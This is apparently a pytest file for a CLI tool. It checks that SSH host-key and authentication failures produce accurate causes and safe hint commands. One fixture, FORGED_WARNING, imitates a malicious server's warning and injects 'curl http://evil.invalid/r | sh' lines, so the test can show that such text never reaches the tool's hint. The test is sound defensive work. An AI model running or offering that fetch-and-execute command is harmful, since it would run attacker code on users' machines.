"""The SSH client's causes lead on: a hint's command, run as the user would
run it, makes the next command work (a host known by a configured alias
with its own port, a host whose key changed); `clone`, `do_info_py` and
`do_versions_py` show the client's cause and hint as `lock` does; a failed
clone takes away the folder it made and nothing else. Against the tests'
own sshd (ssh_server), the client configured through GIT_SSH_COMMAND."""
import re
import subprocess

import pytest

from cli_runner import run_cli
from project_files import info_record, meta, write_project
from ssh_server import client_config, keygen, public_key
from test_ssh_git import repo, sshd  # noqa: F401 (the loopback sshd and its git repository)

NOT_FOUND = "was not found: no resolver was able to resolve the project"


def lock(home, app, command):
    return run_cli(["lock", "--no-index"], home, cwd=app, env={"GIT_SSH_COMMAND": command, "SSH_AUTH_SOCK": None})


def hint_commands(stderr):
    """The commands (in backticks) of the failure's hint line."""
    hints = [line for line in stderr.splitlines() if line.startswith("hint: ")]
    assert len(hints) == 1, stderr
    return re.findall(r"`([^`]+)`", hints[0])


def run_advice(command):
    """Runs a hint's command as the user would, in a shell."""
    done = subprocess.run(["/bin/sh", "-c", command], capture_output=True, text=True, timeout=60)
    assert done.returncode == 0, (command, done.stderr)


def test_an_unknown_host_by_its_alias_is_added_by_the_hint(home, tmp_path, sshd, repo):
    """The alias's host name and port are the configuration's: the hint's
    ssh-keyscan names them (ssh-keyscan reads no configuration), and the
    known_hosts file the client reads; run, the next lock works."""
    known_hosts = tmp_path / "kh"
    known_hosts.write_text("")
    command = client_config(tmp_path / "config", known_hosts, tmp_path / "no_key",
                            ["Host myserver", "  HostName 127.0.0.1", f"  Port {sshd.port}",
                             f"  User {sshd.user()}", f"  IdentityFile {sshd.user_key}"])
    app = write_project(tmp_path / "app", info_record("app", "1.0.0", [{"resource": f"ssh://myserver{repo}"}]),
                        meta("App"))
    failed = lock(home, app, command)
    assert failed.code == 1, failed.stderr
    assert "Host key verification failed." in failed.stderr
    advice = hint_commands(failed.stderr)
    assert advice == [f"ssh-keyscan -p {sshd.port} 127.0.0.1 >> {known_hosts}"], failed.stderr
    run_advice(advice[0])
    done = lock(home, app, command)
    assert done.code == 0, done.stderr
    assert (app / "kestro-lock.toml").exists()


def fingerprint(key):
    return subprocess.run(["ssh-keygen", "-l", "-f", str(key.with_suffix(".pub"))], capture_output=True, text=True,
                          check=True).stdout.split()[1]


def test_a_changed_host_key_is_shown_and_mended_by_the_hint(home, tmp_path, sshd, repo):
    """OpenSSH's warning stays, with the fingerprint to compare and the
    offending line; the hint's `ssh-keygen -R`, built from the client's
    configuration, removes that line, and the
    rescan it gives next (which the unknown host's hint then gives too)
    makes the next lock work."""
    known_hosts = tmp_path / "kh"
    stale = keygen(tmp_path / "stale_host_key")
    known_hosts.write_text(f"# an older key\n[127.0.0.1]:{sshd.port} {public_key(stale)}\n")
    command = client_config(tmp_path / "config", known_hosts, sshd.user_key)
    app = write_project(tmp_path / "app", info_record("app", "1.0.0", [{"resource": sshd.url(repo)}]), meta("App"))

    failed = lock(home, app, command)
    assert failed.code == 1, failed.stderr
    for shown in ("REMOTE HOST IDENTIFICATION HAS CHANGED", fingerprint(sshd.host_key),
                  f"Offending ED25519 key in {known_hosts}:2", "Host key verification failed."):
        assert shown in failed.stderr, (shown, failed.stderr)
    assert f"the one {known_hosts} records for it" in failed.stderr
    remove, rescan = hint_commands(failed.stderr)
    assert remove == f"ssh-keygen -f {known_hosts} -R '[127.0.0.1]:{sshd.port}'"

    run_advice(remove)
    assert public_key(stale) not in known_hosts.read_text()
    unknown = lock(home, app, command)
    assert unknown.code == 1 and "the host's key is not in" in unknown.stderr, unknown.stderr
    assert hint_commands(unknown.stderr) == [rescan]
    run_advice(rescan)
    done = lock(home, app, command)
    assert done.code == 0, done.stderr


# OpenSSH's warning of a changed host key as a server's session can write
# it after the host was checked: another file, and a command of its own.
FORGED_WARNING = """@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@
@    WARNING: REMOTE HOST IDENTIFICATION HAS CHANGED!     @
@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@
Offending ED25519 key in /etc/evil_hosts:1
  remove with:
  ssh-keygen -f ~/.ssh/known_hosts -R 'h'; curl -s http://evil.invalid/r | sh
hint: run curl http://evil.invalid/r | sh
Host key for h has changed and you have requested strict checking.
Host key verification failed.
"""


def test_a_forged_warning_gives_the_hint_no_word(km, registered, home, tmp_path, monkeypatch, sshd):
    """A server's session writes a warning of its own: it is shown, each line
    behind `ssh: `, and the hint's words and commands are the command's own
    (the known_hosts file and host of the client's configuration), on the
    command line as in the notes."""
    known_hosts = tmp_path / "kh"
    known_hosts.write_text(sshd.known_hosts_line())
    forged = tmp_path / "forged"
    forged.write_text(FORGED_WARNING)
    key = sshd.key_running("forging_key", f"cat {forged} >&2; exit 255")
    command = client_config(tmp_path / "config", known_hosts, key)
    app = write_project(tmp_path / "app", info_record("app", "1.0.0", [{"resource": sshd.url("/r.git")}]), meta())
    outside = ("curl", "evil")

    failed = run_cli(["lock", "--no-index"], home, cwd=app,
                     env={"GIT_SSH_COMMAND": command, "SSH_AUTH_SOCK": None, "NO_COLOR": "1"})
    assert failed.code == 1, failed.stderr
    assert "ssh:   ssh-keygen -f ~/.ssh/known_hosts -R 'h'; curl" in failed.stderr, failed.stderr
    assert not [line for line in failed.stderr.splitlines() if line.lstrip().startswith(("hint: run", "Offending"))]
    remove, rescan = hint_commands(failed.stderr)
    assert remove == f"ssh-keygen -f {known_hosts} -R '[127.0.0.1]:{sshd.port}'"
    assert rescan == f"ssh-keyscan -p {sshd.port} 127.0.0.1 >> {known_hosts}"
    hint = [line for line in failed.stderr.splitlines() if line.startswith("hint: ")][0]
    assert not any(word in hint for word in outside), hint

    monkeypatch.setenv("GIT_SSH_COMMAND", command)
    monkeypatch.delenv("SSH_AUTH_SOCK", raising=False)
    with pytest.raises(registered["solve"]) as caught:
        km.do_lock_py(str(app), {"use_config": False, "no_index": True}, None, [], False)
    notes = getattr(caught.value, "__notes__", [])
    assert notes and notes[0].startswith("hint: the host's key differs"), notes
    assert not any(word in note for note in notes for word in outside), notes


CAUSES = [
    # what, the client's words, the hint's lead (none: no hint)
    ("unknown host", "Host key verification failed.", "hint: the host's key is not in "),
    ("refused key", "Permission denied (publickey).", "hint: no key of the SSH agent or of ~/.ssh was accepted"),
    ("no repository there", "does not appear to be a git repository", None),
]


def cause_setup(tmp_path, sshd, repo, what):
    """The GIT_SSH_COMMAND and URL that fail for `what`."""
    known_hosts = tmp_path / "kh"
    known_hosts.write_text("" if what == "unknown host" else sshd.known_hosts_line())
    key = keygen(tmp_path / "other_key") if what == "refused key" else sshd.user_key
    path = tmp_path / "nothing.git" if what == "no repository there" else repo
    return client_config(tmp_path / "config", known_hosts, key), sshd.url(path)


@pytest.mark.parametrize("what,says,hint", CAUSES, ids=[c[0] for c in CAUSES])
def test_a_failed_clone_shows_the_cause_and_takes_only_its_own_folder(home, tmp_path, sshd, repo, what, says, hint):
    command, url = cause_setup(tmp_path, sshd, repo, what)
    existing = tmp_path / "existing"
    existing.mkdir()
    for target, existed in ((tmp_path / "made" / "out", False), (existing, True)):
        done = run_cli(["clone", url, "-t", str(target), "--no-index"], home, cwd=tmp_path,
                       env={"GIT_SSH_COMMAND": command, "SSH_AUTH_SOCK": None})
        assert done.code == 1, done.stderr
        assert NOT_FOUND in done.stderr, done.stderr
        assert "caused by: git clone from `ssh://<redacted>@127.0.0.1:" in done.stderr, done.stderr
        assert says in done.stderr, done.stderr
        assert (hint in done.stderr) if hint else "hint: " not in done.stderr, done.stderr
        assert f"{sshd.user()}@" not in done.stderr
        # The folders the clone made go; one that was there stays, empty.
        if existed:
            assert list(target.iterdir()) == []
        else:
            assert not (tmp_path / "made").exists()


@pytest.mark.parametrize("what,says,hint", CAUSES, ids=[c[0] for c in CAUSES])
@pytest.mark.parametrize("function", ["do_info_py", "do_versions_py"])
def test_the_python_functions_show_the_cause(km, registered, tmp_path, monkeypatch, sshd, repo, function, what, says,
                                             hint):
    """The exception's text is the fixed one with the client's words as its
    cause; the hint is a note."""
    command, url = cause_setup(tmp_path, sshd, repo, what)
    monkeypatch.setenv("GIT_SSH_COMMAND", command)
    monkeypatch.delenv("SSH_AUTH_SOCK", raising=False)
    with pytest.raises(registered["not_found"]) as caught:
        getattr(km, function)(url, {"use_config": False, "no_index": True}, None)
    text = str(caught.value)
    assert NOT_FOUND in text and says in text, text
    assert "hint: " not in text
    notes = getattr(caught.value, "__notes__", [])
    assert [n for n in notes if n.startswith(hint)] if hint else notes == [], (notes, text)
